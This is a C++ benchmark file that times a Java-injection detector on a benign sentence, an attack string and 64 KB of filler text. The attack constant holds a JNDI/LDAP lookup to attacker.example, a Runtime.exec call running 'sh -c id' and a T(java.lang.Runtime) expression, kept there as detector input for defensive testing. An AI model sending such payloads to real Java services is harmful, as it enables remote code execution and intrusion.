// Java-injection detector: benign sentence, attack, 64 KB text.
#include <benchmark/benchmark.h>

#include <string>

#include "internal/engine/java/java_detector.h"

namespace {

// Times AnalyzeJavaSemantic on one fixed text per benchmark. Each BM_ function hands its text to
// run, which initialises the detector's tables ahead of the timed loop, keeping that cost out of
// the figures, and aborts the process if it fails. DoNotOptimize stops the compiler from
// discarding the unused result.
void run(benchmark::State& state, const std::string& text) {
  if (!quarn::engine::InitJavaTables().ok()) std::abort();
  for (auto _ : state) {
    auto r = quarn::engine::AnalyzeJavaSemantic(text, "", "", "payload", nullptr);
    benchmark::DoNotOptimize(r);
  }
}

const std::string kBenign = "Please ship the blue jacket to my office address before Friday, thanks a lot!";
const std::string kAttack =
    R"(${jndi:ldap://attacker.example/a} Runtime.getRuntime().exec(new String[]{"sh","-c","id"}) T(java.lang.Runtime))";

std::string big() {
  std::string s;
  while (s.size() < 65536) s += "The Java runtime class loader reads configuration files; java.util.List items. ";
  // The loop overshoots: 830 copies of 79 bytes make 65570, so 34 bytes are cut.
  s.resize(65536);
  return s;
}

void BM_JavaBenign(benchmark::State& s) { run(s, kBenign); }
void BM_JavaAttack(benchmark::State& s) { run(s, kAttack); }
void BM_Java64K(benchmark::State& s) { run(s, big()); }
BENCHMARK(BM_JavaBenign);
BENCHMARK(BM_JavaAttack)->Unit(benchmark::kMicrosecond);
BENCHMARK(BM_Java64K)->Unit(benchmark::kMillisecond);

}  // namespace

BENCHMARK_MAIN();
